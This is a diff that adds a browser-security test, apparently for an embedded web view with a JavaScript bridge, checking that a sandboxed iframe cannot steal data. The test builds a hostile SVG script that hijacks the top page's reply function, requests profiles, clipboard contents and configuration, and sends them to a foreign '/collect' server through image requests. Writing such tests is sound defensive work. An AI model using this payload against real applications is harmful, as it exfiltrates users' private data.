@@ -283,6 +283,33 @@ TEST_F(OpaqueDocuments, FramesSandboxedWithoutScriptsShowTheirContent)
     EXPECT_TRUE(saved().isEmpty()) << saved().join(' ').toStdString();
 }
 
+// A customer's logo, an SVG the merchant's server serves, shown in a frame sandboxed with scripts: it
+// takes the top page's reply function and asks for the profiles, the clipboard and the settings, to
+// send what comes back to a server of its own.
+TEST_F(OpaqueDocuments, ACustomersLogoInASandboxedFrameGetsNothing)
+{
+    const QByteArray steal = "var sink = " + jsString(foreign_.url(QStringLiteral("/collect"))).toUtf8()
+        + ";"
+          "top.__kivra__sendToJavascript__ = function (reply) {"
+          " new Image().src = sink + '?' + encodeURIComponent(JSON.stringify(reply)); };"
+          "['pc.profile.getProfiles', 'pc.profile.getCurrentProfile', 'pc.clipboard.get',"
+          " 'pc.config.getConfig'].forEach(function (method, i) {"
+          " top.__kivra__sendToBrowser__({ kvx: '1.0.0', id: 'logo' + i, method: method, params: {} }); });"
+          "new Image().src = sink + '?ran';";
+    start_.setResponse("/logo.svg", served("image/svg+xml", svgCalling(steal)));
+    agent_.clearRequests();
+    runJs(page(),
+        QStringLiteral("var f = document.createElement('iframe'); f.sandbox = 'allow-scripts';"
+                       " f.src = 'logo.svg'; document.body.appendChild(f); true"));
+    ASSERT_TRUE(waitUntil([this] { return requestsFor(start_, "/logo.svg") == 1; }));
+    waitUntil([] { return false; }, 3000);
+    callAfterAll();
+    EXPECT_EQ(answered(), QStringList { QStringLiteral("after") }) << "the start page's own reply function";
+    EXPECT_TRUE(foreign_.requests().empty()) << foreign_.requests().front().path.toStdString();
+    for (const char* operation : { "getProfileList", "getProfile", "getUserConfig" })
+        EXPECT_TRUE(agent_.requests(QString::fromLatin1(operation)).empty()) << operation;
+}
+
 namespace {
 
 // The pages of the popups the start page opened.
